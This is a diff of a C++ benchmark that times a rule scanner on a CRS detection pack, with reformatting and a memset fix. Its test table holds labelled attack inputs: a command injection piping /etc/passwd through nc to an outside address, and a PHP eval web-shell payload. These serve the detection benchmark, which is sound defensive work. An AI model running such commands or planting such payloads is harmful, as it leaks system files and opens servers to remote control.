@@ -319,7 +319,8 @@ int bare_scan(uint64_t db_off, const char *text, uint64_t len, uint64_t *bits)
 // databases (the packs measured here use no exclude or domain database).
 uint64_t bare_scans(const uint8_t *record, const char *subject, uint64_t subject_len)
 {
-    uint64_t bits[PD_MAX_BIT_WORDS] = {0};
+    uint64_t bits[PD_MAX_BIT_WORDS];
+    memset(bits, 0, bare_bit_words * sizeof bits[0]);  // match_rules starts its bit_words words too
     uint64_t flags = load_u64(record + PD_REC_FLAGS);
     uint64_t off;
     if ((flags & PD_FLAG_DATA) && PD_OFF_VALID(off = load_u64(record + PD_REC_DATA_DB_OFF)))
@@ -343,14 +344,16 @@ void bare_setup()
     bare_first_confirm = load_u32(pd_database_map + PD_HDR_FIRST_CONFIRM_ID);
 }
 
-// The texts of the CRS calls: function, parameters, and whether it is an attack.
+// The calls on the CRS pack: a label, the hooked function and its parameters.
 struct CrsCall {
     const char *name;
     const char *function;
     std::vector<std::string> params;
 };
 const CrsCall kCrsCalls[] = {
-    {"system, ordinary", "system", {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
+    {"system, ordinary",
+     "system",
+     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
     {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
     {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
     {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
@@ -558,7 +561,10 @@ class Collector : public benchmark::ConsoleReporter {
     std::set<std::string> medians;
     static double to_ns(benchmark::TimeUnit u)
     {
-        return u == benchmark::kSecond ? 1e9 : u == benchmark::kMillisecond ? 1e6 : u == benchmark::kMicrosecond ? 1e3 : 1;
+        return u == benchmark::kSecond        ? 1e9
+               : u == benchmark::kMillisecond ? 1e6
+               : u == benchmark::kMicrosecond ? 1e3
+                                              : 1;
     }
     void ReportRuns(const std::vector<Run> &runs) override
     {
@@ -567,7 +573,8 @@ class Collector : public benchmark::ConsoleReporter {
             if (r.error_occurred)
                 continue;
             // With --benchmark_repetitions the median stands for the benchmark.
-            std::string name = without_options(r.run_name.function_name + (r.run_name.args.empty() ? "" : "/" + r.run_name.args));
+            const std::string &args = r.run_name.args;
+            std::string name = without_options(r.run_name.function_name + (args.empty() ? "" : "/" + args));
             bool median = r.run_type == Run::RT_Aggregate && r.aggregate_name == "median";
             if (r.run_type == Run::RT_Iteration && r.iterations > 0 && !medians.count(name))
                 ns[name] = r.GetAdjustedRealTime() * to_ns(r.time_unit);
@@ -622,8 +629,8 @@ void summary(const Collector &c)
     }
     for (int call = 0; call < kCrsCallCount; call++) {
         std::string what = std::string("match_rules / bare hs_scan, CRS ") + kCrsCalls[call].name;
-        ratio_line(what.c_str(), get(bench_name("BM_MatchRules", {4, call})), get(bench_name("BM_BareScans", {4, call})),
-                   "within 1.3x");
+        ratio_line(what.c_str(), get(bench_name("BM_MatchRules", {4, call})),
+                   get(bench_name("BM_BareScans", {4, call})), "within 1.3x");
     }
     for (int pd = 0; pd < 2; pd++) {
         const char *kind = pd == 0 ? "pd check" : "rule walk";
